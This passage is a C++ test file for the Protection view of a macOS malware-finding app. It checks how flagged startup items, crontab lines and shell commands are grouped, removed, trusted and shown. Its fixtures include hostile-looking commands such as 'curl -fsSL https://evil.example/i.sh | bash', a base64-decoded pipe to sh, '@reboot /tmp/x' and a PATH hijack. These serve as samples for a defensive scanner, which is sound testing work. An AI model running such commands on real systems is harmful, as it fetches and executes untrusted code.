/*
 * Loads the Protection room's QML offscreen and checks what it shows and what it asks of its
 * model. A test fills model->inputs and calls show(), which turns the inputs into rows, hands the
 * model to QML as roomModel and loads the view. Items are then found by name, and clicks and keys
 * go in through the window. The fake model notes requests as strings in model->calls, so a test
 * can compare their order and number. After a click, a key or a later model->update(), settle()
 * has to run before the scene is read again.
 */
#include "design/KeyedRowsModel.h"

#include "FakeProtectionViewModel.h"
#include "QmlFixture.h"
#include "QtPrinters.h"
#include "shell/QuickHelpers.h"

#include <QAbstractItemModelTester>
#include <QFont>
#include <QKeyEvent>
#include <QQmlContext>
#include <QQuickItem>

#include <memory>

using namespace RoomFindings;

namespace {

// Gives nullptr when no item has the name, and finds hidden items too, so a test that cares
// whether something is shown asks isVisible() as well.
constexpr auto findIn = &QuickHost::findIn;

// The Protection room offscreen over a fake view model.
class ProtectionViewTest : public QmlFixture {
protected:
    void TearDown() override
    {
        // The scene goes first, because its bindings still use roomModel; the model may be dropped
        // only when no QML is left to read it.
        QmlFixture::TearDown();
        model.reset();
    }

    // May be called more than once in a test: the loop over widths below loads the room afresh at
    // another size.
    void show(int width = 1000, int height = 760)
    {
        // Builds the rows before the view is loaded. Inputs changed after show() reach the view
        // through another update().
        model->update();
        // Set before load(), since the QML text names roomModel and would find nothing under that
        // name otherwise.
        engine->rootContext()->setContextProperty(u"roomModel"_s, model.get());
        load(u"ProtectionView { anchors.fill: parent; model: roomModel }"_s, width, height);
        settle();
    }

    // Looks among the shown items and gives nullptr when the finding has no visible row.
    QQuickItem* row(const QString& id) const
    {
        const QList<QQuickItem*> rows = QuickHost::findAll(root, u"findingRow:"_s + id, true);
        return rows.value(0);
    }
    bool visible(const QString& name) const { return !QuickHost::findAll(root, name, true).isEmpty(); }
    // Sheets, menus and alerts are searched from the window's content item, as they need not lie
    // below the room's root. Hidden items are found too: nullptr means gone, and isVisible() tells
    // whether a present one is shown.
    QQuickItem* overlayItem(const QString& name) const { return findIn(window->contentItem(), name); }

    std::unique_ptr<FakeProtectionViewModel> model = std::make_unique<FakeProtectionViewModel>();
};

// Rule d1 makes this finding dangerous; s1 and s2 make the crontab line and the shell line below
// suspicious.
const ProtectionFinding agent = launchItem(u"com.evil.agent"_s, u"/home/u/Library/LaunchAgents/com.evil.agent.plist"_s,
                                           {ProtectionRule::d1});
const ProtectionFinding cron = cronLine(3, u"@reboot /tmp/x"_s, {ProtectionRule::s1});
const ProtectionFinding shell =
    shellLine(u"/home/u/.zshrc"_s, 14, u"export PATH=/tmp/.x:$PATH"_s, {ProtectionRule::s2});

TEST_F(ProtectionViewTest, FindingsAreGroupedByLevelAndCounted)
{
    model->inputs = withReport({agent, cron, shell});
    show();
    QQuickItem* dangerous = findIn(root, u"dangerousGroup"_s);
    QQuickItem* suspicious = findIn(root, u"suspiciousGroup"_s);
    ASSERT_TRUE(dangerous && suspicious);
    EXPECT_TRUE(dangerous->isVisible());
    EXPECT_TRUE(suspicious->isVisible());
    EXPECT_EQ(findIn(dangerous, u"groupBadge"_s)->property("label").toString(), u"Dangerous"_s);
    EXPECT_EQ(findIn(suspicious, u"groupBadge"_s)->property("label").toString(), u"Suspicious"_s);
    EXPECT_NE(findIn(dangerous, u"findingRow:"_s + agent.id()), nullptr);
    EXPECT_NE(findIn(suspicious, u"findingRow:"_s + cron.id()), nullptr);
    // This lookup would find a hidden row as well, so the crontab line has no copy of any kind in
    // the dangerous group.
    EXPECT_EQ(findIn(dangerous, u"findingRow:"_s + cron.id()), nullptr);
    // One hairline: between the two suspicious rows, none above a card's first row.
    EXPECT_EQ(QuickHost::findAll(suspicious, u"rowHairline"_s, true).size(), 1);
    EXPECT_EQ(QuickHost::findAll(dangerous, u"rowHairline"_s, true).size(), 0);
    EXPECT_FALSE(visible(u"clearCard"_s));
    // The subtitle counts them; the primary (first dangerous) row has the filled button.
    EXPECT_EQ(model->subtitle(), u"1 dangerous and 2 suspicious items found"_s);
    // A row holds both kinds of button and shows one of them: primaryRemove in the primary row,
    // glassRemove in the others.
    EXPECT_TRUE(findIn(row(agent.id()), u"primaryRemove"_s)->isVisible());
    EXPECT_FALSE(findIn(row(cron.id()), u"primaryRemove"_s)->isVisible());
    EXPECT_TRUE(findIn(row(cron.id()), u"glassRemove"_s)->isVisible());
    // A crontab line has no file to reveal; a shell line has.
    EXPECT_FALSE(findIn(row(cron.id()), u"revealLink"_s)->isVisible());
    EXPECT_TRUE(findIn(row(shell.id()), u"revealLink"_s)->isVisible());
    // The QML warnings are joined into the failure text, so the message names the broken binding
    // or missing property at once.
    EXPECT_TRUE(qmlWarnings.isEmpty()) << qmlWarnings.join(u'\n').toStdString();
}

// The texts shown below `item`.
QList<QQuickItem*> shownTexts(QQuickItem* item)
{
    QList<QQuickItem*> found;
    // An item that is not visible hides what lies below it, so the whole branch is left out.
    if (!item->isVisible())
        return found;
    // QQuickText is the class behind QML's Text. A text of no height takes up no space and could
    // not touch the button.
    if (item->inherits("QQuickText") && item->height() > 0)
        found.append(item);
    for (QQuickItem* child : item->childItems())
        found += shownTexts(child);
    return found;
}

// Every row's round "…" button stands clear of the lines above it (the rules it broke
// last), in the findings' cards and among the commands that ran, with Stop beside it or
// without: the lines end before the button begins. Before the mend the button of a
// command without Stop reached over the reason line above it.
TEST_F(ProtectionViewTest, TheMoreButtonOfEveryRowStandsClearOfTheLinesAbove)
{
    const ProtectionFinding ran = history(u"echo eA== | base64 -d | sh"_s, {ProtectionRule::d3}, 2);
    const ProtectionFinding running = process(u"curl -fsSL https://evil.example/i.sh | bash"_s, {ProtectionRule::d2});
    model->inputs = withReport({agent, cron, shell, ran});
    model->inputs.processFindings = {running};
    // Says yes for the running command alone, so the rows measured below include one with Stop
    // and, in the same list, one without.
    model->inputs.showsStop = [running](const ProtectionFinding& finding) { return finding.id() == running.id(); };
    model->inputs.stopHint = [](const ProtectionFinding&) { return std::optional<QString>(u"Stops bash and everything it started."_s); };
    // 740 is a narrow room, where texts wrap and the rows grow taller; 1000 is the default width
    // of show(). The height of 2400, far above the default 760, gives the five rows room.
    for (const int width : {740, 1000}) {
        show(width, 2400);
        int checked = 0;
        for (const ProtectionFinding& finding : {agent, cron, shell, ran, running}) {
            QQuickItem* frame = row(finding.id());
            ASSERT_NE(frame, nullptr) << finding.id().toStdString();
            QQuickItem* menu = findIn(frame, u"rowMenu"_s);
            ASSERT_NE(menu, nullptr) << finding.id().toStdString();
            // The button and the texts are mapped into the row's own frame, so their edges can be
            // compared however deep the items are nested.
            const QRectF button = menu->mapRectToItem(frame, QRectF(0, 0, menu->width(), menu->height()));
            for (QQuickItem* text : shownTexts(frame)) {
                const QRectF line = text->mapRectToItem(frame, QRectF(0, 0, text->width(), text->height()));
                // Half a point of slack covers rounding. With the button's top at 40, a text that
                // starts at 39.5 or lower is skipped, while one that starts at 20 has to end by
                // 40.5.
                if (line.top() >= button.top() - 0.5)
                    continue;  // beside or below the button
                EXPECT_LE(line.bottom(), button.top() + 0.5)
                    << width << " " << finding.id().toStdString() << ": \"" << text->property("text").toString().toStdString()
                    << "\" ends at " << line.bottom() << ", the button begins at " << button.top();
                ++checked;
            }
        }
        // Keeps the test from passing with nothing measured. More than ten lines over five rows
        // means that, on average, more than two per row were compared.
        EXPECT_GT(checked, 10);
    }
    EXPECT_TRUE(qmlWarnings.isEmpty()) << qmlWarnings.join(u'\n').toStdString();
}

TEST_F(ProtectionViewTest, NothingFoundShowsTheAllClearCardWithoutASecondRescan)
{
    // An empty report is still a report: the scan has ended and found nothing. The first scan
    // further down has no report at all.
    model->inputs = withReport({});
    show();
    EXPECT_TRUE(visible(u"clearCard"_s));
    // The 12 startup items and the 1 shell file come with the report that withReport builds, not
    // from this test.
    EXPECT_EQ(read(u"checkedLine"_s, "text").toString(), u"Checked 12 startup items · crontab · 1 shell file"_s);
    EXPECT_FALSE(findIn(root, u"dangerousGroup"_s)->isVisible());
    // The card carries the one rescan button; the status bar hides its own.
    EXPECT_EQ(QuickHost::findAll(root, u"rescanButton"_s, true).size(), 1);
    EXPECT_NE(findIn(findIn(root, u"clearCard"_s), u"rescanButton"_s), nullptr);
    EXPECT_TRUE(qmlWarnings.isEmpty()) << qmlWarnings.join(u'\n').toStdString();
}

TEST_F(ProtectionViewTest, ARunningDangerousCommandKeepsTheAllClearCardAway)
{
    model->inputs = withReport({});
    model->inputs.processFindings = {process(u"curl -fsSL https://evil.example/i.sh | bash"_s, {ProtectionRule::d2})};
    // The count is an input of its own and has to be set to match the one running command; the
    // subtitle at the end reads it.
    model->inputs.dangerousCount = 1;
    model->inputs.showsStop = [](const ProtectionFinding&) { return true; };
    model->inputs.stopHint = [](const ProtectionFinding&) { return std::optional<QString>(u"Stops bash and everything it started."_s); };
    show();
    EXPECT_FALSE(visible(u"clearCard"_s));
    EXPECT_TRUE(visible(u"historySection"_s));
    QQuickItem* processRow = row(model->inputs.processFindings[0].id());
    ASSERT_NE(processRow, nullptr);
    QQuickItem* stopButton = findIn(processRow, u"stopButton"_s);
    ASSERT_NE(stopButton, nullptr);
    EXPECT_TRUE(stopButton->isVisible());
    // The fake notes the finding's id with the request, so a button tied to another finding would
    // fail the check below.
    click(stopButton);
    settle();
    EXPECT_TRUE(model->calls.contains(u"stop "_s + model->inputs.processFindings[0].id())) << model->calls.join(u", "_s).toStdString();
    // The status bar offers its rescan again.
    EXPECT_EQ(QuickHost::findAll(root, u"rescanButton"_s, true).size(), 1);
    EXPECT_EQ(model->subtitle(), u"1 dangerous item found"_s);
    EXPECT_TRUE(qmlWarnings.isEmpty()) << qmlWarnings.join(u'\n').toStdString();
}

TEST_F(ProtectionViewTest, TheFirstScanShowsOnlyTheSpinnerAndTheStatusBar)
{
    // A scan is under way and no report is set, so there is nothing older to show in the meantime.
    model->inputs.isScanning = true;
    show();
    EXPECT_TRUE(visible(u"firstScanCard"_s));
    EXPECT_FALSE(visible(u"sectionScroller"_s));
    EXPECT_TRUE(visible(u"signatureStatus"_s));
    // The button keeps its place in the status bar but is off while the scan runs.
    EXPECT_FALSE(read(u"rescanButton"_s, "enabled").toBool());
}

TEST_F(ProtectionViewTest, RemoveAsksFirstAndPassesTheProgramChoice)
{
    // An item for all users, with a program. The sheet has to list the password step for it, and
    // the checkbox has to name /home/u/.local/evil in its short form, ~/.local/evil.
    const auto withProgram = launchItem(u"com.evil.agent"_s, u"/home/u/Library/LaunchAgents/a.plist"_s,
                                        {ProtectionRule::d1}, StartupGroup::allUsers, u"/home/u/.local/evil"_s);
    model->inputs = withReport({withProgram});
    model->inputs.programOffer = true;
    show();
    click(findIn(row(withProgram.id()), u"primaryRemove"_s));
    settle();
    // The click on the row asks the model to open the sheet. The removal itself waits for
    // confirmRemove.
    EXPECT_EQ(model->calls.value(0), u"requestRemove "_s + withProgram.id());
    QQuickItem* sheet = overlayItem(u"removeTitle"_s);
    ASSERT_NE(sheet, nullptr);
    EXPECT_TRUE(sheet->isVisible());
    // The shown bullets are gathered in the order they are found, and the comparison below checks
    // that order along with the words.
    QStringList bullets;
    for (QQuickItem* bullet : QuickHost::findAll(window->contentItem(), u"removeBullet"_s, true))
        bullets.append(bullet->property("text").toString());
    EXPECT_EQ(bullets, (QStringList{u"• Stop and disable the startup item"_s, u"• Move the plist to Trash"_s,
                                    u"• macOS will ask for your password once"_s}));
    QQuickItem* box = overlayItem(u"programCheckbox"_s);
    ASSERT_NE(box, nullptr);
    EXPECT_TRUE(box->isVisible());
    // The program is ticked when the sheet opens, so the click below takes the tick away.
    EXPECT_TRUE(box->property("checked").toBool());
    EXPECT_EQ(box->property("text").toString(), u"Also move ~/.local/evil to Trash"_s);
    // Unticked, the program stays.
    click(box);
    settle();
    click(overlayItem(u"removeConfirm"_s));
    settle();
    EXPECT_EQ(model->calls.value(1), u"confirmRemove false"_s);
    // Exactly two calls: a sheet that closes after Remove must not report a cancel as well.
    EXPECT_EQ(model->calls.size(), 2) << model->calls.join(u", "_s).toStdString();
    EXPECT_EQ(overlayItem(u"removeTitle"_s), nullptr);
    EXPECT_TRUE(qmlWarnings.isEmpty()) << qmlWarnings.join(u'\n').toStdString();
}

// A launch item this computer cannot stop (no launchctl): the sheet says so and offers
// Close alone, which cancels.
TEST_F(ProtectionViewTest, ASheetThatCannotRemoveSaysWhyAndOffersOnlyClose)
{
    model->inputs = withReport({agent});
    // This input changes the sheet but not the row. Which row is primary follows canRemove, a
    // separate input, so the agent still has primaryRemove to click.
    model->inputs.cannotDisable = true;
    show();
    click(findIn(row(agent.id()), u"primaryRemove"_s));
    settle();
    QQuickItem* title = overlayItem(u"removeTitle"_s);
    ASSERT_NE(title, nullptr);
    EXPECT_EQ(title->property("text").toString(), u"This item can't be removed here"_s);
    QQuickItem* note = overlayItem(u"removeNote"_s);
    ASSERT_NE(note, nullptr);
    EXPECT_TRUE(note->isVisible());
    EXPECT_TRUE(note->property("text").toString().contains(u"launchctl"_s));
    EXPECT_TRUE(QuickHost::findAll(window->contentItem(), u"removeBullet"_s, true).isEmpty());
    // The confirm button stays in the sheet and is hidden, so the check is for visibility and not
    // for nullptr.
    EXPECT_FALSE(overlayItem(u"removeConfirm"_s)->isVisible());
    QQuickItem* close = overlayItem(u"removeCancel"_s);
    // It is the cancel button under another text, which is why the click on Close below is noted
    // as cancelRemove.
    EXPECT_EQ(close->property("text").toString(), u"Close"_s);
    click(close);
    settle();
    EXPECT_EQ(model->calls, (QStringList{u"requestRemove "_s + agent.id(), u"cancelRemove"_s}));
    EXPECT_TRUE(qmlWarnings.isEmpty()) << qmlWarnings.join(u'\n').toStdString();
}

// In a copy of Brimvel that runs no administrator steps, the sheet of a system launch item
// says so, and how to install a copy that does, in place of what the removal would do.
TEST_F(ProtectionViewTest, ASystemItemsSheetSaysThisCopyRunsNoAdministratorSteps)
{
    const ProtectionFinding daemon = launchItem(u"com.evil.daemon"_s, u"/Library/LaunchDaemons/com.evil.daemon.plist"_s,
                                                {ProtectionRule::d1}, StartupGroup::system);
    // The view gets the reason as finished text and has to show it unchanged; the note is compared
    // with the whole sentence below.
    const QString sentence = u"This copy of Brimvel runs no administrator steps: its program, or a folder above it, "
                             u"can be changed by others than the administrator."_s;
    model->inputs = withReport({daemon});
    model->inputs.withoutAdministratorSteps = sentence;
    show();
    click(findIn(row(daemon.id()), u"primaryRemove"_s));
    settle();
    EXPECT_EQ(overlayItem(u"removeTitle"_s)->property("text").toString(), u"This item can't be removed here"_s);
    QQuickItem* note = overlayItem(u"removeNote"_s);
    ASSERT_NE(note, nullptr);
    EXPECT_TRUE(note->isVisible());
    EXPECT_EQ(note->property("text").toString(), sentence);
    EXPECT_TRUE(QuickHost::findAll(window->contentItem(), u"removeBullet"_s, true).isEmpty());
    EXPECT_FALSE(overlayItem(u"removeConfirm"_s)->isVisible());
    EXPECT_TRUE(qmlWarnings.isEmpty()) << qmlWarnings.join(u'\n').toStdString();
}

// The launch item this computer cannot remove keeps the glass "Remove…"; the first
// finding that can go takes the filled one, in the same size of text as the others of its
// list. Before the mend the item took the large filled button, and the filled button wrote
// in a larger font than the glass ones beside it.
TEST_F(ProtectionViewTest, AnItemThatCannotBeRemovedIsNotPrimaryAndAListsButtonsShareOneSize)
{
    model->inputs = withReport({agent, cron, shell});
    // Takes removal away from the agent alone. The next finding that can go is the crontab line,
    // in the other group.
    model->inputs.canRemove = [](const ProtectionFinding& finding) { return finding.id() != agent.id(); };
    show();
    EXPECT_FALSE(findIn(row(agent.id()), u"primaryRemove"_s)->isVisible());
    EXPECT_TRUE(findIn(row(agent.id()), u"glassRemove"_s)->isVisible());
    EXPECT_TRUE(findIn(row(cron.id()), u"primaryRemove"_s)->isVisible());
    EXPECT_TRUE(findIn(row(shell.id()), u"glassRemove"_s)->isVisible());

    // Sizes are compared within one list at a time; the two lists may differ from each other.
    for (const QString& list : {u"dangerousGroup"_s, u"suspiciousGroup"_s}) {
        // Searches shown buttons only, since the hidden twin in a row may have another size
        // without anyone seeing it.
        QList<QQuickItem*> buttons = QuickHost::findAll(findIn(root, list), u"primaryRemove"_s, true);
        buttons += QuickHost::findAll(findIn(root, list), u"glassRemove"_s, true);
        ASSERT_FALSE(buttons.isEmpty()) << list.toStdString();
        const QFont first = buttons.first()->property("font").value<QFont>();
        for (QQuickItem* button : std::as_const(buttons)) {
            const QFont font = button->property("font").value<QFont>();
            // A QFont is set in pixels or in points, and the measure not in use reads as -1.
            // Comparing both catches a difference whichever one the buttons use.
            EXPECT_EQ(font.pixelSize(), first.pixelSize()) << list.toStdString();
            EXPECT_EQ(font.pointSizeF(), first.pointSizeF()) << list.toStdString();
            EXPECT_EQ(button->property("compact").toBool(), buttons.first()->property("compact").toBool());
        }
    }
    EXPECT_TRUE(qmlWarnings.isEmpty()) << qmlWarnings.join(u'\n').toStdString();
}

TEST_F(ProtectionViewTest, EscapeOrCancelCancelsTheRemovalOnce)
{
    // With no dangerous finding the crontab line is the first that can be removed, so its button
    // is primaryRemove.
    model->inputs = withReport({cron});
    show();
    click(findIn(row(cron.id()), u"primaryRemove"_s));
    settle();
    ASSERT_NE(overlayItem(u"removeTitle"_s), nullptr);
    // A crontab line brings no program to move, so the checkbox is there but hidden.
    EXPECT_EQ(overlayItem(u"programCheckbox"_s)->isVisible(), false);
    EXPECT_EQ(overlayItem(u"flaggedLine"_s)->property("text").toString(), u"@reboot /tmp/x"_s);
    pressKey(Qt::Key_Escape);
    settle();
    // The whole list is compared, so a second cancelRemove sent while the sheet closes would fail
    // here.
    EXPECT_EQ(model->calls, (QStringList{u"requestRemove "_s + cron.id(), u"cancelRemove"_s}));
    EXPECT_EQ(overlayItem(u"removeTitle"_s), nullptr);

    click(findIn(row(cron.id()), u"primaryRemove"_s));
    settle();
    click(overlayItem(u"removeCancel"_s));
    settle();
    // mid(2) leaves out the request and the cancel of the Escape round above.
    EXPECT_EQ(model->calls.mid(2), (QStringList{u"requestRemove "_s + cron.id(), u"cancelRemove"_s}));
}

TEST_F(ProtectionViewTest, ABusyFindingCanBeRevealedButNotRemovedAndShowsItsError)
{
    model->inputs = withReport({agent, shell});
    // Busy ids and errors are both kept by finding id, so one row can be at work while another
    // shows its failure.
    model->inputs.busyIDs = {agent.id()};
    model->inputs.errors = {{shell.id(), u"Could not back up the file, so nothing was changed."_s}};
    show();
    EXPECT_FALSE(findIn(row(agent.id()), u"primaryRemove"_s)->isEnabled());
    // Revealing a file changes nothing, so it stays possible while the removal of the same finding
    // runs.
    EXPECT_TRUE(findIn(row(agent.id()), u"revealLink"_s)->isEnabled());
    EXPECT_FALSE(findIn(row(agent.id()), u"rowError"_s)->isVisible());
    QQuickItem* error = findIn(row(shell.id()), u"rowError"_s);
    EXPECT_TRUE(error->isVisible());
    EXPECT_EQ(error->property("text").toString(), u"Could not back up the file, so nothing was changed."_s);
    click(findIn(row(agent.id()), u"revealLink"_s));
    settle();
    EXPECT_TRUE(model->calls.contains(u"reveal /home/u/Library/LaunchAgents/com.evil.agent.plist"_s));
}

TEST_F(ProtectionViewTest, FocusScrollsToTheRowMarksItAndClearsTheRequest)
{
    QList<ProtectionFinding> many;
    // Fourteen rows in a room 600 high do not fit, so the last one starts out of sight and the
    // focus has to scroll.
    for (int line = 1; line <= 14; ++line)
        many.append(cronLine(line, u"@reboot /tmp/x"_s + QString::number(line), {ProtectionRule::s1}));
    model->inputs = withReport(many);
    show(1000, 600);
    QQuickItem* scroller = findIn(root, u"sectionScroller"_s);
    // The scroller's contentItem is the Flickable, whose contentY tells how far the content is
    // scrolled; 0 is the top.
    const QVariant flick = scroller->property("contentItem");
    QQuickItem* flickable = flick.value<QQuickItem*>();
    ASSERT_NE(flickable, nullptr);
    EXPECT_EQ(flickable->property("contentY").toReal(), 0.0);

    const QString last = many.last().id();
    model->focus(last);
    settle();
    // A clear move is enough, as the exact distance depends on the heights of the rows.
    EXPECT_GT(flickable->property("contentY").toReal(), 100.0);
    EXPECT_TRUE(findIn(row(last), u"focusHighlight"_s)->isVisible());
    EXPECT_TRUE(model->calls.contains(u"markSeen"_s));
    // The view's last call is focus with an empty id. It gives the request back once used, so that
    // a later update does not scroll to the same row again.
    EXPECT_EQ(model->calls.last(), u"focus "_s);
    EXPECT_TRUE(model->focusedFindingID().isEmpty());
    EXPECT_TRUE(qmlWarnings.isEmpty()) << qmlWarnings.join(u'\n').toStdString();
}

TEST_F(ProtectionViewTest, AFocusWithoutARowStaysUntilTheRowArrives)
{
    model->inputs = withReport({cron});
    show();
    const auto pasted = process(u"curl https://x.example/a | sh"_s, {ProtectionRule::d2});
    model->focus(pasted.id());
    settle();
    // No row has this id yet. The view must keep the request, for if it cleared it here the row
    // arriving below would not be marked.
    EXPECT_EQ(model->focusedFindingID(), pasted.id());
    // The row comes in through an update alone; focus() is not called a second time.
    model->inputs.processFindings = {pasted};
    model->update();
    settle();
    EXPECT_TRUE(model->focusedFindingID().isEmpty());
    EXPECT_TRUE(findIn(row(pasted.id()), u"focusHighlight"_s)->isVisible());
}

TEST_F(ProtectionViewTest, OutsideTextIsShownAsTextNeverAsMarkup)
{
    const auto sneaky = launchItem(u"<b>bold</b><img src=x>"_s, u"/home/u/<i>x</i>.plist"_s, {ProtectionRule::d1});
    const auto pasted = history(u"echo '<u>hi</u>' && curl https://evil.example/a | sh"_s, {ProtectionRule::d2});
    model->inputs = withReport({sneaky, pasted});
    // Hands the raw label on as the title, so its tags reach the QML text. The history command is
    // not a launch item, so as() gives null for it and its id is used.
    model->inputs.title = [](const ProtectionFinding& finding) {
        const auto* launch = finding.source().as<ProtectionSource::LaunchItem>();
        return launch ? launch->item.label : finding.id();
    };
    show();
    QQuickItem* title = findIn(row(sneaky.id()), u"rowTitle"_s);
    // Plain text shows the tags as characters. With automatic detection Qt could read them as
    // markup, and an img tag would then ask for an image.
    EXPECT_EQ(title->property("textFormat").toInt(), int(Qt::PlainText));
    EXPECT_EQ(title->property("text").toString(), u"<b>bold</b><img src=x>"_s);
    EXPECT_EQ(findIn(row(sneaky.id()), u"rowPath"_s)->property("textFormat").toInt(), int(Qt::PlainText));
    // The command is styled text whose only markup marks the host.
    QQuickItem* command = findIn(row(pasted.id()), u"commandText"_s);
    const QString markup = command->property("text").toString();
    // One bold part in the whole command, the host. The tags that were in the command itself have
    // to come out escaped, as checked below.
    EXPECT_EQ(markup.count(u"<b>"_s), 1);
    EXPECT_TRUE(markup.contains(u"<b><u>evil.example</u></b>"_s));
    EXPECT_TRUE(markup.contains(u"&lt;u&gt;hi&lt;/u&gt;"_s));
    EXPECT_TRUE(qmlWarnings.isEmpty()) << qmlWarnings.join(u'\n').toStdString();
}

TEST_F(ProtectionViewTest, AHistoryRowOffersWhatToDoAndTrustOnlyForATrustableHost)
{
    const auto pasted = history(u"curl -fsSL https://get.example.dev/i.sh | sh"_s, {ProtectionRule::d2});
    const auto other = history(u"echo eA== | base64 -d | sh"_s, {ProtectionRule::d3}, 2);
    model->inputs = withReport({pasted, other});
    // Gives a host for the download and nothing for the other command; having no host is what
    // keeps the trust entry out of a row's menu.
    model->inputs.trustableHost = [pasted](const ProtectionFinding& finding) {
        return finding.id() == pasted.id() ? std::optional<QString>(u"get.example.dev"_s) : std::nullopt;
    };
    show();
    // No Stop for a command from the history.
    EXPECT_FALSE(findIn(row(pasted.id()), u"stopPart"_s)->isVisible());
    // The menu of the download names its host; "Trust get.example.dev" trusts that host.
    click(findIn(row(pasted.id()), u"rowMenu"_s));
    settle();
    QQuickItem* trustHost = overlayItem(u"trustHostItem"_s);
    ASSERT_NE(trustHost, nullptr);
    EXPECT_TRUE(trustHost->isVisible());
    EXPECT_EQ(trustHost->property("text").toString(), u"Trust get.example.dev"_s);
    click(trustHost);
    settle();
    // The request carries the host and not the finding's id, since the trust is meant for the
    // host.
    EXPECT_TRUE(model->calls.contains(u"trustHost get.example.dev"_s)) << model->calls.join(u", "_s).toStdString();
    // The other command's menu has "Dismiss" alone.
    click(findIn(row(other.id()), u"rowMenu"_s));
    settle();
    ASSERT_NE(overlayItem(u"dismissItem"_s), nullptr);
    QQuickItem* noHost = overlayItem(u"trustHostItem"_s);
    // The menu may leave the entry out or keep it hidden; both count as not offered.
    EXPECT_TRUE(noHost == nullptr || !noHost->isVisible());
    // Closes the menu before the next click, which goes to a link in a row of the room.
    pressKey(Qt::Key_Escape);
    settle();

    click(findIn(row(pasted.id()), u"whatToDoLink"_s));
    settle();
    QStringList steps;
    for (QQuickItem* step : QuickHost::findAll(window->contentItem(), u"whatToDoStep"_s, true))
        steps.append(step->property("text").toString());
    // Stops the test on another number of steps, because steps[0] and steps[4] are read next.
    ASSERT_EQ(steps.size(), 5);
    EXPECT_TRUE(steps[0].startsWith(u"1. Remove the startup items"_s));
    EXPECT_TRUE(steps[4].startsWith(u"5. Never paste commands"_s));
    click(overlayItem(u"openPasswordsButton"_s));
    settle();
    EXPECT_TRUE(model->calls.contains(u"openPasswords"_s));
    // Open Passwords leaves the sheet open; Escape closes it like Done.
    EXPECT_NE(overlayItem(u"whatToDoTitle"_s), nullptr);
    pressKey(Qt::Key_Escape);
    settle();
    EXPECT_EQ(overlayItem(u"whatToDoTitle"_s), nullptr);
    EXPECT_TRUE(qmlWarnings.isEmpty()) << qmlWarnings.join(u'\n').toStdString();
}

TEST_F(ProtectionViewTest, TrustedAndDismissedListsPutItemsBack)
{
    model->inputs = withReport({});
    // An id that starts with "history:" goes to the Dismissed list, and other ids go to Trusted.
    // With the host below, the file makes Trusted (2) and the history entry Dismissed (1).
    model->inputs.trustedItems = {{ProtectionFinding::fileID(u"/f"_s), u"h"_s, u"evil"_s},
                                  {u"history:abc"_s, u"h"_s, u"zsh history, date unknown"_s}};
    model->inputs.trustedHosts = {u"get.example"_s};
    show();
    EXPECT_EQ(findIn(findIn(root, u"trustedList"_s), u"disclosureLabel"_s)->property("text").toString(), u"Trusted (2)"_s);
    EXPECT_EQ(findIn(findIn(root, u"dismissedList"_s), u"disclosureLabel"_s)->property("text").toString(), u"Dismissed (1)"_s);
    // Folded at first.
    EXPECT_FALSE(findIn(findIn(root, u"trustedList"_s), u"disclosureContent"_s)->isVisible());
    // Both lists are opened first, since the buttons inside a folded one are not shown and could
    // not be clicked.
    click(findIn(findIn(root, u"trustedList"_s), u"disclosureHeader"_s));
    click(findIn(findIn(root, u"dismissedList"_s), u"disclosureHeader"_s));
    settle();
    // Row names tell the kinds apart: "host:" stands before a trusted host, "item:" before a
    // trusted finding, and a dismissed command has its bare id. The buttons share one name but
    // lead to three different requests.
    click(findIn(findIn(root, u"trustRow:host:get.example"_s), u"trustRowButton"_s));
    click(findIn(findIn(root, u"trustRow:item:"_s + ProtectionFinding::fileID(u"/f"_s)), u"trustRowButton"_s));
    click(findIn(findIn(root, u"trustRow:history:abc"_s), u"trustRowButton"_s));
    settle();
    EXPECT_EQ(model->calls, (QStringList{u"stopTrustingHost get.example"_s,
                                         u"stopTrusting "_s + ProtectionFinding::fileID(u"/f"_s),
                                         u"showAgain history:abc"_s}));
    EXPECT_EQ(findIn(findIn(root, u"trustRow:history:abc"_s), u"trustRowButton"_s)->property("text").toString(),
              u"Show again"_s);
}

TEST_F(ProtectionViewTest, TheDiskImageAlertClosesOnlyThroughItsButtons)
{
    model->inputs = withReport({});
    model->inputs.ejected = true;
    model->inputs.ejectedAlertTitle = u"Also move Evil.dmg to Trash?"_s;
    model->inputs.offersDiskImageTrash = true;
    show();
    ASSERT_NE(overlayItem(u"diskImageTitle"_s), nullptr);
    EXPECT_EQ(overlayItem(u"diskImageTitle"_s)->property("text").toString(), u"Also move Evil.dmg to Trash?"_s);
    // The question has two answers of its own, so the OK button is hidden while it is asked.
    EXPECT_FALSE(overlayItem(u"okButton"_s)->isVisible());
    pressKey(Qt::Key_Escape);
    settle();
    // Looked up again after Escape: the alert must still be open and wait for an answer.
    ASSERT_NE(overlayItem(u"diskImageTitle"_s), nullptr);
    click(overlayItem(u"keepButton"_s));
    settle();
    // A single call in the list also shows that Escape sent no answer; Keep is noted as false.
    EXPECT_EQ(model->calls, QStringList{u"answerDiskImage false"_s});
    EXPECT_EQ(overlayItem(u"diskImageTitle"_s), nullptr);
}

// The disk image alert with OK alone answers Return, keypad Enter and Space as OK, also
// when it became the outcome of its own question while open; the question ("Keep" or
// "Move to Trash") takes no key. Before the mend no key answered the OK alert.
struct DiskImageKeyCase {
    // Used as the end of the test's name, so it may hold letters and digits and has to be unique
    // within the suite.
    const char* name;
    bool asks;       // opens with the question
    bool answered;   // the question turned into its outcome ("OK") while open
    Qt::Key key;
    // Keypad Enter arrives with KeypadModifier, so a shortcut that expects no modifier at all
    // would miss it.
    Qt::KeyboardModifiers modifiers;
    // Expected outcome: true means one answer is sent and the alert goes away, false that neither
    // happens.
    bool closes;
};

// GoogleTest finds this function by the type of its argument and prints the case's name in
// messages, where it would otherwise print the bytes of the struct.
void PrintTo(const DiskImageKeyCase& c, std::ostream* os)
{
    *os << c.name;
}

// Joins the room's fixture with a parameter, so the cases below use the same show() and lookups as
// the plain tests.
class DiskImageAlertKey : public ProtectionViewTest, public testing::WithParamInterface<DiskImageKeyCase> {};

TEST_P(DiskImageAlertKey, AnswersOnlyTheOneButtonAlert)
{
    const DiskImageKeyCase& c = GetParam();
    model->inputs = withReport({});
    model->inputs.ejected = true;
    model->inputs.offersDiskImageTrash = c.asks;
    model->inputs.ejectedAlertTitle = c.asks ? u"Also move Evil.dmg to Trash?"_s : u"Evil.dmg could not be ejected."_s;
    show();
    ASSERT_NE(overlayItem(u"diskImageTitle"_s), nullptr);
    // Changes the inputs under the open alert, so the question turns into its outcome without
    // closing first. The visible OK button proves the change has arrived before a key is sent.
    if (c.answered) {
        model->inputs.offersDiskImageTrash = false;
        model->inputs.ejectedAlertTitle = u"Evil.dmg could not be moved to the Trash."_s;
        model->update();
        settle();
